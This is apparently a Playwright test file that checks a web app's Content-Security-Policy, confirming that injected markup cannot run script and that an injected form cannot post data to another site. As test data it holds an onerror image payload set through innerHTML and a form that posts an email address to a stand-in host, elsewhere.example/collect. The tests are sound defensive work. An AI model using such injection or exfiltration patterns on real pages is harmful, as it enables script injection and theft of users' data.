// The production page runs under its Content-Security-Policy: scripts only from the app itself.
// Every browser test fails on a violation (fixtures.ts). Markup that slipped into the page the way
// the kit's toast once took a server message could run no script.
import { expect, test } from './fixtures'
import type { Page } from '@playwright/test'

// what the kit's toast did with a server message: the text set as innerHTML
const inject = (page: Page) =>
  page.evaluate(async () => {
    const box = document.createElement('div')
    box.innerHTML = '<img src="x" onerror="window.__ran = (window.__ran || 0) + 1">'
    // the attribute's handler, where it may run, comes before this listener of the picture's error
    const failed = new Promise((resolve) => box.querySelector('img')!.addEventListener('error', resolve, { once: true }))
    document.body.append(box)
    await failed
    box.remove()
    return (window as unknown as { __ran?: number }).__ran ?? 0
  })

test('the page carries the policy', async ({ page }) => {
  await page.goto('/')
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')
  expect(policy).toContain("script-src 'self';")
  expect(policy).toContain("object-src 'none'")
  expect(policy).toContain("base-uri 'self'")
  expect(policy).toContain("form-action 'self'")
  expect(policy).not.toMatch(/unsafe-eval|script-src[^;]*unsafe-inline/)
})

test('markup that reached the page runs no script', async ({ page, watch }) => {
  // the same markup runs on a page without the policy: the road works
  await page.setContent('<p>no policy here</p>')
  expect(await inject(page)).toBe(1)

  watch.allow(/CSP violation|violates the following Content Security Policy directive/)
  const violations: string[] = []
  await page.exposeFunction('__violation', (directive: string) => violations.push(directive))
  await page.addInitScript(() => document.addEventListener('securitypolicyviolation', (e) => (window as unknown as { __violation(d: string): void }).__violation(e.violatedDirective)))
  await page.goto('/')
  await expect(page.locator('select[name="business"]')).toBeVisible()
  expect(await inject(page)).toBe(0)
  await expect.poll(() => violations).toEqual(['script-src-attr'])
})

test('a form that reached the page cannot post what it holds to another site', async ({ page, watch }) => {
  watch.allow(/CSP violation|violates the following Content Security Policy directive/)
  const violations: string[] = []
  await page.exposeFunction('__violation', (directive: string) => violations.push(directive))
  await page.addInitScript(() => document.addEventListener('securitypolicyviolation', (e) => (window as unknown as { __violation(d: string): void }).__violation(e.violatedDirective)))
  await page.goto('/')
  await expect(page.locator('select[name="business"]')).toBeVisible()
  const posted: string[] = []
  page.on('request', (request) => request.url().startsWith('http://elsewhere.example') && posted.push(request.url()))
  await page.evaluate(() => {
    const form = document.createElement('form')
    form.method = 'post'
    form.action = 'http://elsewhere.example/collect'
    form.innerHTML = '<input name="email" value="client@example.com">'
    document.body.append(form)
    form.submit()
    form.remove()
  })
  await expect.poll(() => violations).toEqual(['form-action'])
  expect(posted).toEqual([])
  // the app stays where it was (read in the page: the runner waits for the blocked navigation)
  expect(await page.evaluate(() => [location.pathname, document.querySelectorAll('select[name="business"]').length])).toEqual(['/', 1])
})
